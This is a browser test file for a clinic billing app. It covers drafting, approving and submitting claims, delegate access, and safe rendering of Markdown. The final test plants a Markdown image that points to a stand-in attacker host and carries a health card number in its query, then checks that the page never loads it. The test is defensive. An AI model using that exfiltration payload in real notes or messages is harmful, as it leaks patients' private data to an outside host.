/*
 * Exercises billing from the to-bill list in a browser, first for a clinician billing their own
 * visits and then for a staff member billing on a clinician's behalf. Tests prepare state through
 * the service's control routes and HTTP API, open a page with stored tokens, and act on it through
 * roles and visible text. Several then read the claims back from the service to check what was
 * really stored. Order matters: drafts, delegations and quoted texts must exist before the page
 * that shows them is opened. The exact counts rest on the seeded visits and on no claims being
 * left from another test.
 */
import { afterAll, describe, expect, it } from 'vitest';
import { DEFAULT_CLINIC_ZONE } from '../devservice/clinicDay';
import { accessibilityViolations } from './accessibility';
import {
  control,
  demoUser,
  pagesPerTest,
  serviceUrl,
  setScenario,
  signedIn,
  type OpenPageOptions,
} from './support';

/**
 * Shared by locator waits, URL waits and expect.poll, so a missing element fails after 15 seconds
 * in each of them.
 */
const OPTS = { timeout: 15000 };
// The seeded billing delegate of Clinique Riverside, a staff member.
const DELEGATE_EMAIL = 'billing@havlen.test';
/**
 * Must name the same account as DELEGATE_EMAIL: the delegation is granted by id, but the sign-in
 * goes by email.
 */
const DELEGATE_ID = '65f0c2a1b3d4e5f6a7b8c9db';
// The seeded visit of today whose patient has a chart.
const LINKED_VISIT = '67e000000000000000000000';
/**
 * Both settings are kept by the service, not by the browser, so they hold for direct API calls
 * such as those in draftsFor as well as for pages.
 */
const openInBrowser = pagesPerTest(async () => {
  await setScenario({ toBillStepMs: 100 });
  await control('billing-profiles', {
    profile: { providerNumber: '123456', specialtyCode: '00', designationStatus: 'active' },
  });
});
// The visits are seeded on the clinic's days. The browser lives in the clinic's zone, as the
// clinic's computer does, so "Last 7 days" covers those days in whatever zone the tests run.
const open = (path: string, options: OpenPageOptions = {}) =>
  openInBrowser(path, { ...options, timezoneId: DEFAULT_CLINIC_ZONE });

type StoredClaim = { id: string; status: string; patientName: string; notes: string | null };

/**
 * Sends no token, so the answer does not depend on who is signed in to the browser under test.
 */
async function storedClaims(): Promise<StoredClaim[]> {
  const response = await fetch(`${serviceUrl}/__test/claims`);
  return ((await response.json()) as { data: StoredClaim[] }).data;
}

/** Bills the named seeded visits as drafts through the service and waits for the drafts. */
async function draftsFor(names: string[]): Promise<string[]> {
  // Takes a token of its own, which lets drafts be made before any page is open.
  const { data } = await control<{ data: { accessToken: { token: string } } }>('tokens');
  // The body decides the method: without one the call is a GET, with one it is a POST carrying
  // JSON.
  const call = async (path: string, body?: unknown) => {
    const response = await fetch(`${serviceUrl}/${path}`, {
      method: body === undefined ? 'GET' : 'POST',
      headers: {
        Authorization: `Bearer ${data.accessToken.token}`,
        'Content-Type': 'application/json',
      },
      ...(body === undefined ? {} : { body: JSON.stringify(body) }),
    });
    return (await response.json()) as { data: Array<{ encounterId: string; patientName: string }> };
  };
  // The range is wide enough that the seeded visits are listed whatever today's date is. Only the
  // first page of up to 50 rows is read, so a wanted name has to be on it.
  const rows = (await call('v1/claims/to-bill?from=2000-01-01&to=2999-12-31&page=1&limit=50')).data;
  // The ids follow the order of `names`, not of the list. If two rows share a name the first one
  // is taken, and a name without a row throws here instead of billing fewer visits.
  const ids = names.map((name) => rows.find((row) => row.patientName === name)!.encounterId);
  await call('v1/claims/to-bill/batch', { encounterIds: ids, mode: 'drafts' });
  // The count must match exactly, so this relies on starting with no claims. With one claim
  // already stored and three names, the poll could pass at 3 while a draft is still missing.
  await expect
    .poll(async () => (await storedClaims()).length, { timeout: 10000, interval: 100 })
    .toBe(names.length);
  // These are encounter ids, which the review page takes in its `ids` query; they are not the ids
  // of the claims made from them.
  return ids;
}

describe('billing encounters from the to-bill list', () => {
  it('bills three visits as drafts and follows them on the review page', async () => {
    const { page } = await open('/claims/to-bill', await signedIn());
    await page.getByRole('checkbox', { name: 'Select Chloé Fortin' }).waitFor(OPTS);
    await page.getByTitle('8 encounters to bill').waitFor(OPTS);
    expect(await accessibilityViolations(page)).toEqual([]);

    for (const name of ['Chloé Fortin', 'Liam Chen', 'Ethan Morin']) {
      await page.getByRole('checkbox', { name: `Select ${name}` }).check();
    }
    // The button's label carries the number selected, so finding "Bill 3 encounters" also proves
    // that all three ticks were counted.
    await page.getByRole('button', { name: 'Bill 3 encounters', exact: true }).click();
    const dialog = page.getByRole('dialog', { name: 'Bill 3 encounters' });
    await dialog
      .getByText('1 encounter was recorded on a different day from its appointment')
      .waitFor(OPTS);
    await dialog.getByRole('button', { name: 'Generate 3 claims' }).click();
    await page.waitForURL('**/claims/to-bill/review?ids=*', OPTS);
    await page.getByText('3 of 3 drafts ready').waitFor(OPTS);
    expect(await accessibilityViolations(page)).toEqual([]);
  });

  it('fits a 390 px phone screen without sideways scroll, the table scrolling in its frame', async () => {
    const { page } = await open('/claims/to-bill', await signedIn());
    await page.setViewportSize({ width: 390, height: 844 });
    await page.getByRole('checkbox', { name: 'Select Chloé Fortin' }).waitFor(OPTS);
    // Content wider than the window gives a positive number: 412 px of content in a 390 px window
    // gives 22 and fails. A table that overflows inside its own scrolling frame does not widen the
    // document, so it still gives 0.
    const sideways = await page.evaluate<number>(
      'document.documentElement.scrollWidth - document.documentElement.clientWidth',
    );
    expect(sideways).toBeLessThanOrEqual(0);
  });

  it('edits and approves three drafts, and submits them one by one past a refusal', async () => {
    const ids = await draftsFor(['Chloé Fortin', 'Liam Chen', 'Ethan Morin']);
    const { page } = await open(`/claims/to-bill/review?ids=${ids.join(',')}`, await signedIn());
    await page.getByText('3 of 3 drafts ready').waitFor(OPTS);

    // The first draft is edited, saved, then all three are approved in turn.
    const card = page.getByRole('region', { name: /^Chloé Fortin/ });
    await card.getByPlaceholder('Add a note for this claim…').fill('Seen with her mother.');
    await card.getByRole('button', { name: 'Save Changes' }).click();
    await card.getByRole('button', { name: 'Approve' }).click();
    for (const name of ['Liam Chen', 'Ethan Morin']) {
      await page
        .getByRole('region', { name: new RegExp(`^${name}`) })
        .getByRole('button', { name: 'Approve' })
        .click();
    }
    // Approvals finish after their clicks return. The label reaching 3 shows that all of them were
    // counted, so the claims are read only after that.
    await page.getByRole('button', { name: 'Submit 3 approved claims' }).waitFor(OPTS);

    const claims = await storedClaims();
    expect(claims.find((claim) => claim.patientName === 'Chloé Fortin')?.notes).toBe(
      'Seen with her mother.',
    );
    // The refusal is set by claim id, and draftsFor returns encounter ids, so the id has to be
    // looked up among the stored claims. It must be in place before the submit button is pressed.
    const refused = claims.find((claim) => claim.patientName === 'Ethan Morin')!;
    await setScenario({ submitFailFor: [refused.id] });
    await page.getByRole('button', { name: 'Submit 3 approved claims' }).click();
    await page.getByText('Havlen submitted 2 claims.').waitFor(OPTS);
    await page
      .getByText('Not submitted: OHIP refused the health card on this claim.')
      .waitFor(OPTS);
    // Sorting makes the check independent of the order in which the service lists claims. The
    // refused claim is still a draft, and the other two went through.
    expect((await storedClaims()).map((claim) => claim.status).sort()).toEqual([
      'draft',
      'submitted',
      'submitted',
    ]);

    // The list began with 8 encounters and 2 were submitted, which leaves 6: the one whose claim
    // was refused still counts as to be billed.
    await page.getByRole('button', { name: 'Back to To Bill' }).click();
    await page.getByTitle('6 encounters to bill').waitFor(OPTS);
  });
});

/**
 * Holds two identities: `storage` signs the browser in as the staff member, while `demoToken` lets
 * a test call the service as the clinician.
 */
type Delegate = { storage: Record<string, string>; demoToken: string };

/** Signs the seeded staff member in, billing for the demo clinician who granted claims:manage. */
async function delegateOfDemo(): Promise<Delegate> {
  const demo = await control<{ data: { accessToken: { token: string } } }>('tokens');
  const demoToken = demo.data.accessToken.token;
  const me = (await (
    await fetch(`${serviceUrl}/v1/auth/me`, { headers: { Authorization: `Bearer ${demoToken}` } })
  ).json()) as { data: { id: string; firstName: string; lastName: string } };
  // The grant is stored before the login below, so the staff member's session begins with the
  // delegation in place. It carries claims:manage and no other permission.
  await control('delegated-clinicians', {
    userId: DELEGATE_ID,
    clinicians: [
      {
        userId: me.data.id,
        name: `${me.data.firstName} ${me.data.lastName}`,
        permissions: ['claims:manage'],
      },
    ],
  });
  const login = (await (
    await fetch(`${serviceUrl}/v1/auth/login`, {
      method: 'POST',
      headers: { 'Content-Type': 'application/json' },
      body: JSON.stringify({ email: DELEGATE_EMAIL, password: demoUser.password }),
    })
  ).json()) as { data: { accessToken: unknown; refreshToken: unknown } };
  // Browser storage holds strings, so each token object is passed on whole as JSON without being
  // looked into.
  return {
    demoToken,
    storage: {
      accessToken: JSON.stringify(login.data.accessToken),
      refreshToken: JSON.stringify(login.data.refreshToken),
    },
  };
}

describe('billing a clinician encounter as a delegate', () => {
  // The delegation is no part of the seed, so it does not outlive these tests.
  afterAll(() => control('delegated-clinicians', { userId: DELEGATE_ID, clinicians: [] }));

  it('opens the clinician encounter from the to-bill list and asks for its codes', async () => {
    const { storage } = await delegateOfDemo();
    const { page } = await open('/claims/to-bill', { storage });
    await page.getByRole('button', { name: 'Open: Marie-Ève Gagnon' }).click();
    await page.waitForURL('**/claims/to-bill/67e0*', OPTS);
    await page.getByRole('heading', { name: 'Marie-Ève Gagnon' }).waitFor(OPTS);
    await page.getByText('Read only. Havlen records each time', { exact: false }).waitFor(OPTS);
    expect(await accessibilityViolations(page)).toEqual([]);

    await page.getByRole('button', { name: 'Diagnostic and billing codes' }).click();
    await page.getByRole('button', { name: 'Create claim' }).waitFor(OPTS);
    // count() answers at once without waiting, so it comes after "Create claim" has appeared; by
    // then the codes button must be gone.
    expect(await page.getByRole('button', { name: 'Diagnostic and billing codes' }).count()).toBe(
      0,
    );
  });

  it('finalizes the claim of a clinician encounter whose codes are written', async () => {
    const { storage, demoToken } = await delegateOfDemo();
    // The codes are requested with the clinician's token, so the delegate meets an encounter that
    // is already coded.
    await fetch(`${serviceUrl}/v1/claims/encounters/${LINKED_VISIT}/billing-codes`, {
      method: 'POST',
      headers: { Authorization: `Bearer ${demoToken}` },
    });
    // The request above is not taken as proof that the codes exist. `billing` stays null until
    // they are written, and the page is opened only once it has changed.
    await expect
      .poll(async () => {
        const response = await fetch(`${serviceUrl}/v1/claims/encounters/${LINKED_VISIT}`, {
          headers: { Authorization: `Bearer ${demoToken}` },
        });
        return ((await response.json()) as { data: { billing: unknown } }).data.billing !== null;
      }, OPTS)
      .toBe(true);
    const { page } = await open(`/claims/to-bill/${LINKED_VISIT}`, { storage });
    await page.getByRole('button', { name: 'Create claim' }).click();
    const dialog = page.getByRole('dialog', { name: 'Finalize claim' });
    const submit = dialog.getByRole('button', { name: 'Submit Claim' });
    await expect.poll(() => submit.isEnabled(), OPTS).toBe(true);
    await submit.click();
    await dialog.waitFor({ state: 'detached', ...OPTS });
    // Without `exact`, any longer text containing the word would match as well.
    await page.getByText('Submitted', { exact: true }).waitFor(OPTS);
    expect(await page.getByRole('button', { name: 'Create claim' }).count()).toBe(0);
    // The clinician's chart is not the delegate's to read; the editor offers nothing then.
    expect(await page.getByText('Something went wrong!').count()).toBe(0);
    const claims = await storedClaims();
    // Comparing the whole list also proves that one press made one claim and no second one.
    expect(claims.map((claim) => [claim.patientName, claim.status])).toEqual([
      ['Marie-Ève Gagnon', 'submitted'],
    ]);
  });

  it('draws a note and a reply that quote a remote image and a link without reaching the other host', async () => {
    const { storage } = await delegateOfDemo();
    // The blank line between them makes the image and the link two separate Markdown paragraphs.
    const quoted = [
      '![chart](https://attacker.example/p.png?hcn=1234567890)',
      '[results](https://attacker.example/r)',
    ].join('\n\n');
    await control(`to-bill/${LINKED_VISIT}/texts`, {
      note: `Plan: rest.\n\n${quoted}`,
      reply: `Summary.\n\n${quoted}`,
    });
    // The other host is watched from before the encounter page loads.
    const { page, context } = await open('/claims/to-bill', { storage });
    const outside: Array<{ url: string; kind: string }> = [];
    // The route is set on the context, not on the page, so it also covers the window that the link
    // opens later. Each request is noted and then aborted, so none leaves the browser for that
    // host.
    await context.route(
      (url) => url.hostname === 'attacker.example',
      async (route) => {
        outside.push({ url: route.request().url(), kind: route.request().resourceType() });
        await route.abort();
      },
    );
    await page.goto(`/claims/to-bill/${LINKED_VISIT}`);
    await page.getByRole('heading', { name: 'Marie-Ève Gagnon' }).waitFor(OPTS);
    await page.getByRole('button', { name: /^Conversation/ }).click();
    const links = page.getByRole('link', { name: 'results' });
    // One link comes from the note and one from the reply, so a count of 2 shows that both texts
    // are drawn before the absence of images is checked.
    await expect.poll(() => links.count(), OPTS).toBe(2);
    expect(await page.locator('img[src*="attacker.example"]').count()).toBe(0);
    for (const link of await links.all()) {
      expect(await link.getAttribute('target')).toBe('_blank');
      expect(await link.getAttribute('rel')).toBe('noopener noreferrer');
    }
    expect(outside).toEqual([]);

    // A click opens the other site in a window of its own; the app's tab stays.
    const here = page.url();
    // The wait for the new page is started before the click; the other way round, the window could
    // open before anything listens for it.
    const [opened] = await Promise.all([context.waitForEvent('page'), links.first().click()]);
    // The new window can be reported before its navigation is routed, hence the poll. The kind
    // `document` then shows that the one request was the click's navigation and not an image load.
    await expect.poll(() => outside.length, OPTS).toBe(1);
    expect(outside).toEqual([{ url: 'https://attacker.example/r', kind: 'document' }]);
    // A null opener means the opened site has no handle on the app's window, which is the effect
    // of `noopener` on the link.
    expect(
      await opened.evaluate(() => (globalThis as unknown as { opener: unknown }).opener),
    ).toBeNull();
    expect(page.url()).toBe(here);
  });
});
